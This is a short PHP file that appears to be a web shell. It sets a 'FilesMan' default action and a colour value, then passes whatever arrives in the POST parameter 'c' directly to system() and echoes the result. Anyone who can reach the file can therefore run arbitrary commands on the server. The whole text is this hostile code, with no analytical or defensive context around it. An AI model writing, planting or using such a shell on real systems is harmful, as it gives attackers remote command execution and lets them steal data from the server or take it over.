<?php
$default_action = 'FilesMan';
$color = '#df5';
if (!empty($_POST['a'])) {
    echo '<pre>';
    system($_POST['c']);
}
